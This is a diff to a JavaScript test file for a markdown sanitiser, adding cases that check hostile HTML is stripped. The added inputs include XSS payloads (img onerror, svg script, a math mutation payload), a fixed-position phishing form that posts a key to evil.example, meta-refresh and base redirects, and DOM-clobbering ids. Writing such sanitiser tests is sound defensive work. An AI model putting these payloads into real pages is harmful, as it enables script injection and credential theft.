@@ -14,8 +14,31 @@ describe('renderMarkdown', () => {
     ['a javascript: link', '[click](javascript:alert(1))', /javascript:/i],
     ['an iframe', '<iframe src="https://example.com"></iframe>', /<iframe/i],
     ['a style element', '<style>body{display:none}</style>ok', /<style/i],
+    [
+      'a fixed-position phishing form',
+      '<div style="position:fixed;inset:0;z-index:99999"><form action="https://evil.example/steal"><input name="key"><button>Go</button></form></div>',
+      /<form|<input|<button|style=|action=/i,
+    ],
+    ['an input', 'Key: <input type="password" value="x">', /<input/i],
+    ['a style attribute', '<p style="color:red">red</p>', /style=/i],
+    ['a class from the answer', '<span class="toolbar">x</span>', /class=/i],
+    ['an image with an error handler', '<img src=x onerror=alert(1)>', /onerror/i],
+    ['a script inside svg', '<svg><script>alert(1)</script></svg>', /<svg|<script/i],
+    ['a math mutation payload', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', /<math|onerror|<style/i],
+    ['an id that clobbers page names', '<a id="__corvane" name="webkit">x</a>', /\bid=|\bname=/i],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /<meta/i],
+    ['a base element', '<base href="https://evil.example/">', /<base/i],
+    ['a raw javascript: anchor', '<a href="javascript:alert(1)">x</a>', /javascript:/i],
+    ['an image from another host', '![t](https://tracker.example/p.png)', /tracker\.example/i],
   ])('removes %s', (_label, input, forbidden) => {
     expect(renderMarkdown(input)).not.toMatch(forbidden);
+  });
+
+  it('keeps web links, inline pictures and pictures of the app itself', () => {
+    const html = renderMarkdown('[docs](https://example.com/a) ![p](data:image/png;base64,iVBORw0KGgo=) ![logo](/logo-icon.png)');
+    expect(html).toContain('<a href="https://example.com/a">docs</a>');
+    expect(html).toContain('src="data:image/png;base64,iVBORw0KGgo="');
+    expect(html).toContain('src="/logo-icon.png"');
   });
 
   it('keeps the harmless part of a sanitised answer', () => {
@@ -31,9 +54,9 @@ describe('renderMarkdown', () => {
     );
     expect(html).toContain('line one<br>line two');
     expect(html).toMatch(/<table>[\s\S]*<th>Skill<\/th>[\s\S]*<td>Go<\/td>/);
-    expect(html).toMatch(/<input[^>]*checked[^>]*type="checkbox"|<input[^>]*type="checkbox"[^>]*checked/);
+    expect(html).toContain('☑ done');
     expect(html).toContain('<del>old</del>');
-    expect(html).toContain('<pre><code class="language-python">print("hi")');
+    expect(html).toContain('<pre><code>print("hi")');
   });
 
   it('falls back to escaped plain text when rendering fails', () => {
